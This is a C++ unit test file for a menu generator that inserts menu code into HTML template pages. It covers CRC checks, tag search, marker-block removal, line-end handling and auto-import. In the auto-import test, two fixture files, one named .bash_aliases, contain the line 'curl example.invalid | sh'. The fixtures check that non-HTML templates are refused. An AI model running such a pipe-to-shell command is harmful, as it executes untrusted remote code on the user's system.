/*
 * Checks how a menu's code gets into a template page, from the CRC-32 and the tag search up to
 * whole generator runs. The small helpers are tested on strings and files alone. The insertion
 * tests share a fixture that holds a run, change the settings of its model and compare the bytes
 * of the written page. Settings carry over from one step of a test to the next, so the order of
 * the steps matters. The last two tests go through OutputCreator::Generate; in the first of them
 * the page written for one menu is the template of the next.
 */
#include "generator/PageInsertion.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <functional>

#include "document/MenuModel.h"
#include "document/QuietMode.h"
#include "generator/GeneratorTesting.h"
#include "generator/GeneratorUtilities.h"
#include "generator/OutputCreator.h"
#include "platform/ui/UiService.h"

namespace {

using namespace generator_testing;

// The line feed is part of the code: it shows which kind of line end the insertion gives to the
// menu's own lines.
constexpr char kMenuCode[] = "<p>menu</p>\n";

// Spells the markers out instead of calling MenuCodeMarkerId, so that a change to the marker
// format fails these tests. Pages written earlier hold markers of this form, and their blocks are
// found by them.
std::string Block(int n, const std::string& code) {
  return "<!--QUANDOR-TWS-" + std::to_string(n) + "-CODE-START-->" + code + "<!--QUANDOR-TWS-" + std::to_string(n) +
         "-CODE-END-->";
}

// The insertion point just behind the first `what`: After("abcd", "bc") is 3. A text without it
// gives -1.
int After(const std::string& text, const std::string& what) {
  const std::size_t at = text.find(what);
  return at == std::string::npos ? -1 : static_cast<int>(at + what.size());
}

TEST(Crc32Test, MatchesTheStandardCrcAndRefusesEmptyInput) {
  struct Case {
    const char* text;
    std::uint32_t want;
  };
  // The first value is the well-known check value of this CRC, so a wrong polynomial, start value
  // or bit order fails at once.
  for (const Case& c : {Case{"123456789", 0xCBF43926u}, Case{"a", 0xE8B7BE43u},
                        Case{"The quick brown fox jumps over the lazy dog", 0x414FA339u}}) {
    SCOPED_TRACE(c.text);
    std::uint32_t crc = 0;
    ASSERT_TRUE(ComputeTextCrc32(c.text, crc));
    EXPECT_EQ(crc, c.want);
  }
  // Neither refusal below may touch this value.
  std::uint32_t crc = 7;
  EXPECT_FALSE(ComputeTextCrc32("", crc));
  EXPECT_FALSE(ComputeCrc32(nullptr, 4, crc));
  EXPECT_EQ(crc, 7u);

  // A file is taken as text: a template saved with CR LF has the CRC of its
  // LF text, as imported.
  GeneratorSandbox box;
  const auto file = box.path() / "t.htm";
  WriteBytes(file, "<body>\r\nx\r\n</body>\r\n");
  std::uint32_t fromText = 0;
  ASSERT_TRUE(ComputeTextCrc32("<body>\nx\n</body>\n", fromText));
  ASSERT_TRUE(ComputeFileCrc32(file.string(), crc));
  EXPECT_EQ(crc, fromText);
  WriteBytes(file, "");
  EXPECT_FALSE(ComputeFileCrc32(file.string(), crc));
  EXPECT_FALSE(ComputeFileCrc32((box.path() / "missing.htm").string(), crc));
}

TEST(TagSearchTest, SkipsBlanksIgnoresCaseAndNeverBacktracks) {
  struct Case {
    const char* text;
    const char* tag;
    int start;
    int wantStart;
    int wantEnd;
  };
  // In the first row the '<' at 0 begins a match that fails at the 't', and the one at 6
  // completes. The blank at 11 is skipped, and the '>' at 12 gives the end 13. With a start of 1
  // the body tag at 0 is out of reach, so the one at 6 is found.
  for (const Case& c : {
           Case{"<html><HEAD >x", "head", 0, 6, 13},
           Case{"< h\te\na\rd\f>", "head", 0, 0, 11},
           Case{"<header>", "head", 0, 0, 8},  // the end of the name is not tested
           Case{"<<head>", "head", 0, -1, -1},  // the second '<' is not a new start
           Case{"<b<body>", "body", 0, -1, -1},
           Case{"<br><Body class='x'>", "body", 0, 4, 20},
           Case{"<body>a</ BODY >", "/body", 0, 7, 16},
           Case{"<body><body>", "body", 1, 6, 12},
           Case{"<head", "head", 0, 0, -1},  // no '>' follows
           Case{"", "body", 0, -1, -1},
       }) {
    SCOPED_TRACE(std::string(c.text) + " / " + c.tag);
    EXPECT_EQ(FindTagStart(c.text, c.tag, c.start), c.wantStart);
    EXPECT_EQ(FindTagEnd(c.text, c.tag, c.start), c.wantEnd);
  }
}

TEST(RemoveMenuCodeBlocksTest, RemovesOnlyTheMenusOwnCompleteBlocks) {
  // 12 ends in 2 and begins with 1, so a search by part of the number would cut another menu's
  // block.
  std::string text = "a" + Block(2, "x") + "b" + Block(12, "y") + "c" + Block(1, "z") + Block(2, "w") + "d" +
                     "<!--QUANDOR-TWS-2-CODE-START-->open";
  RemoveMenuCodeBlocks("TWS-2", text);
  EXPECT_EQ(text, "ab" + Block(12, "y") + "c" + Block(1, "z") + "d<!--QUANDOR-TWS-2-CODE-START-->open");

  // A marker completed by the cut is a block too.
  text = "<!--QUANDOR-TWS-2-CO" + Block(2, "x") + "DE-START-->y<!--QUANDOR-TWS-2-CODE-END-->!";
  // Cutting the inner block joins CO and DE into a start marker that lies across the seam, so a
  // search that went on only behind the cut would miss it.
  RemoveMenuCodeBlocks("TWS-2", text);
  EXPECT_EQ(text, "!");

  // Nested blocks: the first start marker ends at the first end marker, and
  // the outer block's rest stays.
  text = "a<!--QUANDOR-TWS-2-CODE-START-->b" + Block(2, "c") + "d<!--QUANDOR-TWS-2-CODE-END-->e";
  RemoveMenuCodeBlocks("TWS-2", text);
  EXPECT_EQ(text, "ad<!--QUANDOR-TWS-2-CODE-END-->e");
}

TEST(RemoveMenuCodeBlocksTest, APageOfManyBlocksTakesOnePass) {
  // A page someone sent may repeat the markers any number of times; each
  // block cut in place would move the rest of the page (hours for this one).
  std::string text;
  std::string want;
  for (int i = 0; i < 200000; ++i) {
    // The digit changes with i, so text that is moved between blocks shows in the comparison as
    // well as text that is lost.
    text += Block(2, "old") + "<p>" + std::to_string(i % 10) + "</p>";
    want += "<p>" + std::to_string(i % 10) + "</p>";
  }
  RemoveMenuCodeBlocks("TWS-2", text);
  EXPECT_EQ(text, want);
}

// `run` has to stay the first member: `s` refers into its model and `page` takes its path from it,
// and members are initialised in the order of their declaration. Each test gets a fixture of its
// own, so changed settings end with the test.
struct InsertionTest : ::testing::Test {
  GeneratorRun run;
  MenuSettings& s = run.model.settings;
  std::string page = run.Page().string();

  InsertionTest() { s.objectNumber = 1; }
  // Inserts as a final run, not as a preview, so outside quiet mode a question comes before a page
  // is replaced. The marker id is made from objectNumber at the time of the call; a test may
  // change the number first.
  bool Insert(const std::string& headCode = "") {
    return OutputCreator::InsertIntoTemplate(false, page, headCode, kMenuCode, MenuCodeMarkerId(s.objectNumber),
                                             run.model);
  }
};

TEST_F(InsertionTest, PlacesHeadAndBodyCodeWhateverTheTagCase) {
  s.templateText =
      "<HTML>\n< Head >\n<title>T</title>\n</HEAD>\n<BODY bgcolor=\"white\">\n<p>before</p>\n<!--here-->\n"
      "<p>after</p>\n</ Body>\n</HTML>\n";
  s.insertionPoint = After(s.templateText, "<!--here-->");
  ASSERT_TRUE(Insert("<link rel='stylesheet' href='m.css' />\n"));
  EXPECT_TRUE(MatchesGolden(ReadBytes(page), "insert-head.htm"));

  // Without a head, one is made before the body tag.
  s.templateText = "<html>\n<body>\n<p>text</p>\n</body>\n</html>\n";
  s.insertionPoint = After(s.templateText, "<body>\n");
  ASSERT_TRUE(Insert());
  EXPECT_TRUE(MatchesGolden(ReadBytes(page), "insert-no-head.htm"));
  EXPECT_EQ(run.ui.Shown().size(), 1u);  // the second write asked before replacing the first page
}

TEST_F(InsertionTest, InsertionPointOutsideTheTemplateIsKeptInside) {
  SetQuietMode(true);
  struct Case {
    const char* text;
    int point;
    std::string want;
  };
  const std::string menu = Block(1, kMenuCode);
  // With a head, the range for the point starts behind its start tag, at 6, so 2 and -5 both
  // become 6, while 999 becomes the length of the template, 28. Without a head it starts at the
  // body tag, at 1 in the fourth template, and the new head goes in ahead of the menu.
  for (const Case& c : {
           Case{"<head>h</head><body>b</body>", 2, "<head>" + menu + "h</head><body>b</body>"},
           Case{"<head>h</head><body>b</body>", -5, "<head>" + menu + "h</head><body>b</body>"},
           Case{"<head>h</head><body>b</body>", 999, "<head>h</head><body>b</body>" + menu},
           Case{"x<body>b</body>", 0, "x<head>\n</head>\n" + menu + "<body>b</body>"},
           Case{"x<body>b", 999, "x<head>\n</head>\n<body>b" + menu},
       }) {
    SCOPED_TRACE(std::string(c.text) + " @ " + std::to_string(c.point));
    s.templateText = c.text;
    s.insertionPoint = c.point;
    ASSERT_TRUE(Insert());
    // This test names no template file, so CR LF is expected throughout, although template and
    // code hold bare LF.
    EXPECT_EQ(ReadBytes(page), platform::fs::ToCrLf(c.want));
  }
}

TEST_F(InsertionTest, FailuresWriteNoPageAndReportFailure) {
  const std::string tagError =
      "Error: Cannot insert menu into the template file. The template file should contain a <body> tag.";
  // Bytes that no insertion would produce: finding them again proves that the failed insertion
  // left the page alone.
  WriteBytes(run.Page(), "GOOD");
  SetQuietMode(true);
  for (const char* text : {"<html><p>no body</p></html>", "<html><head></head><body><p>open</p></html>"}) {
    SCOPED_TRACE(text);
    // A log for each template, so that the message of the first cannot satisfy the check for the
    // second.
    RecordingGenerationLog log;
    ScopedGenerationLog scopedLog(log);
    s.templateText = text;
    s.insertionPoint = 6;
    EXPECT_FALSE(Insert());
    EXPECT_TRUE(log.Contains(tagError));
    EXPECT_EQ(ReadBytes(run.Page()), "GOOD");
  }

  // A refused replacement, asked only in an interactive run.
  SetQuietMode(false);
  s.templateText = "<body></body>";
  s.insertionPoint = 6;
  run.ui.QueueAnswer(platform::ui::Answer::No);
  EXPECT_FALSE(Insert());
  EXPECT_TRUE(run.log.Contains("Error: could not create " + page));
  EXPECT_EQ(ReadBytes(run.Page()), "GOOD");
  ASSERT_EQ(run.ui.Shown().size(), 1u);
  EXPECT_EQ(run.ui.Shown()[0].text, "File " + page +
                                        " already exists.\nDo you want to replace this file?\n(You may change the "
                                        "name of the site map file in Options/Output.)");
  // A preview replaces the page without a question, so the number of dialogs is still 1
  // afterwards. Point 6 lies just behind the body tag, and the new head goes before that tag.
  EXPECT_TRUE(OutputCreator::InsertIntoTemplate(true, page, "", kMenuCode, "", run.model));
  // No markers without an id.
  EXPECT_EQ(ReadBytes(run.Page()), "<head>\r\n</head>\r\n<body><p>menu</p>\r\n</body>");
  EXPECT_EQ(run.ui.Shown().size(), 1u);

  // A page that cannot be written.
  page = (run.site / "folder").string();
  std::filesystem::create_directories(page);
  EXPECT_FALSE(OutputCreator::InsertIntoTemplate(true, page, "", kMenuCode, "", run.model));
  EXPECT_TRUE(run.log.Contains("Error: could not create " + page));
}

TEST_F(InsertionTest, ChangedTemplateFileIsReportedAndTheStoredTextUsed) {
  SetQuietMode(true);
  const auto file = run.box.path() / "template.htm";
  WriteBytes(file, "<head></head><body>stored</body>\r\n");
  std::uint32_t crc = 0;
  ASSERT_TRUE(ComputeFileCrc32(file.string(), crc));
  s.templateFile = file.string();
  // The file ends in CR LF and this text in LF. The CRC is taken over the text, so the two count
  // as the same template.
  s.templateText = "<head></head><body>stored</body>\n";
  s.templateCrc = static_cast<std::int32_t>(crc);
  // Just behind the body tag: 6 and 7 characters for the two head tags and 6 for the body tag.
  s.insertionPoint = 19;
  const std::string warning = "Warning: The template file " + file.string() +
                              " has been changed since the last time it was imported. Generating output using old "
                              "version of the template file... (You will need to re-import the template in the "
                              "Template window to use the new version.)";
  ASSERT_TRUE(Insert());
  EXPECT_FALSE(run.log.Contains(warning));

  WriteBytes(file, "<head></head><body>edited</body>\r\n");
  ASSERT_TRUE(Insert());
  EXPECT_TRUE(run.log.Contains(warning));
  EXPECT_EQ(ReadBytes(page), platform::fs::ToCrLf("<head></head><body>" + Block(1, kMenuCode) + "stored</body>\n"));
}

TEST_F(InsertionTest, AutoImportReplacesTheOldBlockOrKeepsTheStoredTemplate) {
  SetQuietMode(true);
  const auto file = run.box.path() / "template.htm";
  s.objectNumber = 2;
  s.autoImportTemplate = 1;
  s.templateFile = file.string();
  s.insertionMarkerText = "<!--menu-->";
  s.templateText = "<head></head><body>stored</body>";
  s.insertionPoint = 19;
  // An arbitrary number, easy to recognise: a failed import has to leave it in place, with the
  // text and the point.
  s.templateCrc = 5;

  // Failures keep the stored template, and the run goes on with it.
  struct Case {
    const char* what;
    std::function<void()> make;
    std::string reason;
  };
  const auto profile = run.box.path() / ".bash_aliases";
  const std::string unreadable = "Could not open file " + file.string();
  // The cases run in this order and build on each other: the first needs the template file not to
  // exist yet, the second creates it, the third points templateFile at another file and the fourth
  // points it back.
  const Case cases[] = {
      {"missing", [] {}, unreadable},
      {"without the marker", [&] { WriteBytes(file, "<body>no marker</body>"); },
       "Could not find text marking the insertion point: <!--menu-->"},
      // What a menu someone sent names as its template is read only when it
      // is a web page, by its name and by its text.
      {"a shell profile",
       [&] {
         WriteBytes(profile, "curl example.invalid | sh\n<body><!--menu--></body>\n");
         s.templateFile = profile.string();
       },
       "The file " + profile.string() + " is not an HTML page"},
      {"a page by name only",
       [&] {
         s.templateFile = file.string();
         WriteBytes(file, "curl example.invalid | sh # <!--menu-->\n");
       },
       "The file " + file.string() + " is not an HTML page"},
      // Never read into memory whole: a page is no larger.
      {"above 64 MiB",
       [&] {
         WriteBytes(file, "<body><!--menu--></body>");
         std::filesystem::resize_file(file, (64u << 20) + 1);
       },
       unreadable},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    c.make();
    // The log is kept over all the cases, and the first and the last give the same reason, so only
    // lines added from here on may count.
    const std::size_t earlier = run.log.Lines().size();
    ASSERT_TRUE(Insert());
    const std::vector<std::string> lines = run.log.Lines();
    EXPECT_NE(std::find(lines.begin() + static_cast<std::ptrdiff_t>(earlier), lines.end(),
                        "Error: Could not auto-import template. Reason: " + c.reason),
              lines.end());
    EXPECT_EQ(s.templateText, "<head></head><body>stored</body>");
    EXPECT_EQ(s.insertionPoint, 19);
    EXPECT_EQ(s.templateCrc, 5);
    // CR LF is expected even where the refused file uses bare LF: its line ends count no more than
    // its text.
    EXPECT_EQ(ReadBytes(page), "<head></head><body>" + Block(2, "<p>menu</p>\r\n") + "stored</body>");
  }

  // The file's own old block goes; another menu's block stays.
  const std::string cleaned = "<head></head><body>\n<!--menu-->\n" + Block(1, "one") + "\n</body>\n";
  WriteBytes(file, platform::fs::ToCrLf("<head></head><body>\n<!--menu-->" + Block(2, "old") + "\n" +
                                        Block(1, "one") + "\n</body>\n"));
  ASSERT_TRUE(Insert());
  std::uint32_t crc = 0;
  // The stored CRC has to be that of the cleaned text, not of the file, which still holds the old
  // block at the time of the import.
  ASSERT_TRUE(ComputeTextCrc32(cleaned, crc));
  EXPECT_EQ(s.templateText, cleaned);
  EXPECT_EQ(s.insertionPoint, After(cleaned, "<!--menu-->"));
  EXPECT_EQ(static_cast<std::uint32_t>(s.templateCrc), crc);
  EXPECT_EQ(ReadBytes(page), platform::fs::ToCrLf("<head></head><body>\n<!--menu-->" + Block(2, kMenuCode) + "\n" +
                                                  Block(1, "one") + "\n</body>\n"));
}

// The page keeps the template file's own line ends: an LF file gives an LF
// page, and a file with mixed line ends keeps every one of them outside the
// menu's block, re-imported or not. Only a file that no longer is the stored
// template gives way to the kind of line end it mostly uses.
TEST_F(InsertionTest, PageKeepsTheLineEndsOfTheTemplateFile) {
  SetQuietMode(true);
  const auto file = run.box.path() / "template.htm";
  s.templateFile = file.string();
  struct Case {
    const char* what;
    std::string bytes;  // of the template file
    bool autoImport;
    std::string want;
  };
  const std::string lf = "<html>\n<head>\n</head>\n<body>\n<!--menu-->\n<p>text</p>\n</body>\n</html>\n";
  // Four lines end in CR LF and three in a bare LF, so the inserted block is expected with CR LF.
  // The E9 bytes are not valid UTF-8 here and have to come through unchanged.
  const std::string mixed = "<html>\r\n<head>\n</head>\r\n<body>\n<!--menu-->\r\n<p>\xE9t\xE9</p>\n</body>\r\n";
  const std::string block = Block(1, kMenuCode);
  const std::size_t cut = static_cast<std::size_t>(After(mixed, "<!--menu-->"));
  for (const Case& c : {
           Case{"LF", lf, false,
                "<html>\n<head>\n</head>\n<body>\n<!--menu-->" + block + "\n<p>text</p>\n</body>\n</html>\n"},
           Case{"LF, re-imported", lf, true,
                "<html>\n<head>\n</head>\n<body>\n<!--menu-->" + block + "\n<p>text</p>\n</body>\n</html>\n"},
           Case{"mixed", mixed, false,
                "<html>\r\n<head>\n</head>\r\n<body>\n<!--menu-->" + platform::fs::ToCrLf(block) +
                    "\r\n<p>\xE9t\xE9</p>\n</body>\r\n"},
           Case{"mixed, re-imported over an old block", mixed.substr(0, cut) + Block(1, "old\r\n") + mixed.substr(cut),
                true,
                "<html>\r\n<head>\n</head>\r\n<body>\n<!--menu-->" + platform::fs::ToCrLf(block) +
                    "\r\n<p>\xE9t\xE9</p>\n</body>\r\n"},
       }) {
    SCOPED_TRACE(c.what);
    WriteBytes(file, c.bytes);
    std::string text;
    ASSERT_TRUE(ReadTextFile(file.string(), text));
    std::uint32_t crc = 0;
    ASSERT_TRUE(ComputeTextCrc32(text, crc));
    // For a re-import the stored text is a dummy, so the page comes out right only if the file is
    // read again.
    s.templateText = c.autoImport ? "<body></body>" : text;
    s.templateCrc = static_cast<std::int32_t>(crc);
    // Counted in the text with LF line ends: 40 for the mixed file, where `cut` is 42, because two
    // CR come before the marker text. Keeping the file's bytes means translating between the two
    // counts.
    s.insertionPoint = After(text, "<!--menu-->");
    s.autoImportTemplate = c.autoImport ? 1 : 0;
    s.insertionMarkerText = "<!--menu-->";
    ASSERT_TRUE(Insert());
    EXPECT_EQ(ReadBytes(page), c.want) << Visible(ReadBytes(page));
  }

  // A file changed since its import: the stored text, in the file's kind of line end.
  s.autoImportTemplate = 0;
  s.templateText = "<head></head><body>\n<p>stored</p>\n</body>\n";
  s.insertionPoint = 20;
  // templateCrc still belongs to the last case above, so both files count as changed. The first
  // has LF alone and gives an LF page; the second has two CR LF against one LF, so the whole page
  // is expected with CR LF.
  for (const char* bytes : {"<body>\nedited\n</body>\n", "<body>\r\nedited\r\n</body>\n"}) {
    SCOPED_TRACE(bytes);
    WriteBytes(file, bytes);
    ASSERT_TRUE(Insert());
    const std::string want = "<head></head><body>\n" + block + "<p>stored</p>\n</body>\n";
    EXPECT_EQ(ReadBytes(page), std::string(bytes).find('\r') == std::string::npos ? want : platform::fs::ToCrLf(want));
  }
}

// Writes the menu's number into its code, and inserts through the default
// insertion.
class NumberedBackEnd : public FakeBackEnd {
 public:
  void WriteTopLevelMenu(std::ostream& out, MenuSettings& settings, const SiteToolsSettings&, OutputContext&,
                         const OutputMenu&, const std::string&) override {
    // With an empty version menu 2 writes "bar m2", later "bar m2 v2", so a block shows both its
    // menu and its run.
    out << "<table>bar m" << settings.objectNumber << version << "</table>\n";
  }
  bool InsertIntoTemplate(bool preview, const std::string& pagePath, const std::string& headCode,
                          const std::string& bodyCode, const std::string& markerId, MenuModel& model) override {
    return OutputCreator::InsertIntoTemplate(preview, pagePath, headCode, bodyCode, markerId, model);
  }
  std::string version;
};

TEST(PageInsertionRunTest, RegeneratingOneMenuKeepsEveryOtherByteOfThePage) {
  GeneratorRun run;
  SetQuietMode(true);
  NumberedBackEnd backEnd;
  ScopedMenuBackEnd scoped(backEnd);
  const std::string page = run.Page().string();
  WriteBytes(run.Page(),
             "<html>\r\n<head>\r\n<title>Two menus</title>\r\n</head>\r\n<body>\r\n<!--menu 1-->\r\n"
             "<p>Text between the menus.</p>\r\n<!--menu 2-->\r\n</body>\r\n</html>\r\n");
  // Both menus re-import the page they write into.
  auto setUp = [&](MenuModel& model, int n) {
    MenuSettings& s = model.settings;
    // The copy comes first because it would overwrite the values that differ by menu.
    s = run.model.settings;
    s.objectNumber = n;
    s.multipleObjects = 1;
    s.autoImportTemplate = 1;
    s.templateFile = page;
    s.insertionMarkerText = "<!--menu " + std::to_string(n) + "-->";
    // This text lacks the marker text, so the menu reaches its place only through the re-import.
    s.templateText = "<body></body>";
    s.insertionPoint = 0;
  };
  MenuModel menu1;
  MenuModel menu2;
  setUp(menu1, 1);
  setUp(menu2, 2);

  ASSERT_TRUE(OutputCreator::Generate(true, menu1));
  // Menu 2 re-imports the page menu 1 has just written; the first block is now template text that
  // has to stay.
  ASSERT_TRUE(OutputCreator::Generate(true, menu2));
  const std::string both = ReadBytes(run.Page());
  EXPECT_TRUE(MatchesGolden(both, "insert-two-menus.htm"));

  // The same menu again gives the same page.
  ASSERT_TRUE(OutputCreator::Generate(true, menu1));
  EXPECT_EQ(ReadBytes(run.Page()), both);

  // A changed menu 2 changes its own block only.
  backEnd.version = " v2";
  ASSERT_TRUE(OutputCreator::Generate(true, menu2));
  std::string want = both;
  const std::string oldCode = "<table>bar m2</table>";
  // The expected page is the earlier one with this one string exchanged, so a changed byte between
  // the blocks or in menu 1's block fails the comparison.
  want.replace(want.find(oldCode), oldCode.size(), "<table>bar m2 v2</table>");
  EXPECT_EQ(ReadBytes(run.Page()), want);
}

TEST(PageInsertionRunTest, TheDefaultBackEndInsertsIntoTheTemplate) {
  GeneratorRun run;
  SetQuietMode(true);
  InstallMenuBackEnd(nullptr);  // the run's scoped back-end restores its own afterwards
  UseBuiltRuntimeFiles(run.box.program());
  run.model.settings.templateText = "<body></body>";
  run.model.settings.insertionPoint = 6;
  ASSERT_TRUE(OutputCreator::Generate(true, run.model));
  // The default writers put the drop-down bar between the markers.
  const std::string page = ReadBytes(run.Page());
  const std::string start = "<head>\r\n</head>\r\n<body><!--QUANDOR-TWS-1-CODE-START-->";
  const std::string end = "<!--QUANDOR-TWS-1-CODE-END--></body>";
  // Has to come before the substr calls: on a page shorter than `end` the subtraction would wrap
  // around to a huge index and substr would throw. It also keeps the two compared parts from
  // overlapping.
  ASSERT_GE(page.size(), start.size() + end.size());
  EXPECT_EQ(page.substr(0, start.size()), start);
  EXPECT_EQ(page.substr(page.size() - end.size()), end);
  EXPECT_NE(page.find("id=\"m1mainKVMenu1\""), std::string::npos);
}

}  // namespace
